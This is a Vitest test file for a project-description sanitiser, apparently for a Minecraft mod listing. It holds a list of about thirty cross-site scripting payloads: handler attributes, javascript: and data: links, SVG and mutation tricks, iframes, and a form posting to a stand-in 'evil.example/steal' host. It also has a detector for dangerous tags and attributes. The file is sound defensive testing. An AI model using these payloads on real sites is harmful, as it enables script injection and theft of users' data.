// @vitest-environment jsdom
// Project descriptions come from outside; the sanitiser must hold in a DOM that parses HTML the way
// a browser does (happy-dom lets handlers and script links through whatever the sanitiser does).
import { describe, expect, it } from 'vitest';
import { renderMarkdown, sanitize } from '../src/components/Markdown.jsx';

const FORBIDDEN_TAGS = ['script', 'iframe', 'frame', 'object', 'embed', 'style', 'form', 'input', 'button', 'base', 'meta', 'link'];
const URL_ATTRS = ['href', 'xlink:href', 'src', 'action', 'formaction', 'poster', 'background', 'srcset', 'to', 'from', 'values', 'data'];

// Every way the rendered description could run script, load a frame, restyle the page or post a form.
function dangers(html) {
  const box = document.createElement('template');
  box.innerHTML = html;
  const found = [];
  for (const el of box.content.querySelectorAll('*')) {
    const tag = el.localName.toLowerCase();
    if (FORBIDDEN_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const { name, value } of el.attributes) {
      const n = name.toLowerCase();
      if (n.startsWith('on')) found.push(`${tag} ${n}`);
      if (n === 'style') found.push(`${tag} style`);
      const raw = value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      if (URL_ATTRS.includes(n) && /^(javascript|vbscript|data):/.test(raw)) {
        // A picture inlined as data stays a picture: an image document runs no script.
        if (!(tag === 'img' && n === 'src' && raw.startsWith('data:image/'))) found.push(`${tag} ${n}=${value}`);
      }
    }
  }
  return found;
}

const HOSTILE = [
  ['script tag', '<script>alert(1)</script>'],
  ['script in markdown', 'Fast mod\n\n<script src="https://evil.example/x.js"></script>'],
  ['img onerror', '<img src=x onerror="alert(1)">'],
  ['markdown image with handler text', '![x](https://cdn.example/a.png" onerror="alert(1))'],
  ['video onerror', '<video src="x" onerror="alert(1)"></video>'],
  ['video source onerror', '<video><source src="x" onerror="alert(1)"></video>'],
  ['video poster script', '<video poster="javascript:alert(1)"></video>'],
  ['audio onloadstart', '<audio src="x" onloadstart="alert(1)"></audio>'],
  ['svg onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['svg animate', '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>'],
  ['svg set href', '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y="9">x</text></a></svg>'],
  ['svg xlink', '<svg><a xlink:href="javascript:alert(1)"><text y="9">x</text></a></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg foreignObject', '<svg><foreignObject><iframe src="https://evil.example"></iframe></foreignObject></svg>'],
  ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
  ['body onload', '<body onload="alert(1)">x</body>'],
  ['markdown javascript link', '[click](javascript:alert(1))'],
  ['markdown encoded javascript link', '[click](jav&#x09;ascript:alert(1))'],
  ['markdown data link', '[click](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
  ['html javascript link', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['html entity javascript link', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['html data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  ['style tag', '<style>body{display:none}</style>'],
  ['style attribute', '<div style="position:fixed;inset:0;background:url(javascript:alert(1))">cover</div>'],
  ['form', '<form action="https://evil.example/steal"><input name="p" autofocus onfocus="alert(1)"><button formaction="javascript:alert(1)">go</button></form>'],
  ['base and meta', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
];

describe('project descriptions are sanitised', () => {
  it.each(HOSTILE)('%s rendered from Markdown', (_, text) => {
    expect(dangers(renderMarkdown(text))).toEqual([]);
  });

  it.each(HOSTILE)('%s taken as HTML', (_, html) => {
    expect(dangers(sanitize(html))).toEqual([]);
  });

  it('keeps what a description is made of', () => {
    const box = document.createElement('div');
    box.innerHTML = renderMarkdown(
      '# Sodium\n\nA **fast** [renderer](https://modrinth.com/mod/sodium).\n\n![shot](https://cdn.modrinth.com/a.png)\n\n- one\n- two\n\n`code`',
    );
    expect(box.querySelector('h1').textContent).toBe('Sodium');
    expect(box.querySelector('strong').textContent).toBe('fast');
    expect(box.querySelector('a').getAttribute('href')).toBe('https://modrinth.com/mod/sodium');
    expect(box.querySelector('img').getAttribute('src')).toBe('https://cdn.modrinth.com/a.png');
    expect(box.querySelectorAll('li')).toHaveLength(2);
    expect(box.querySelector('code').textContent).toBe('code');
  });
});
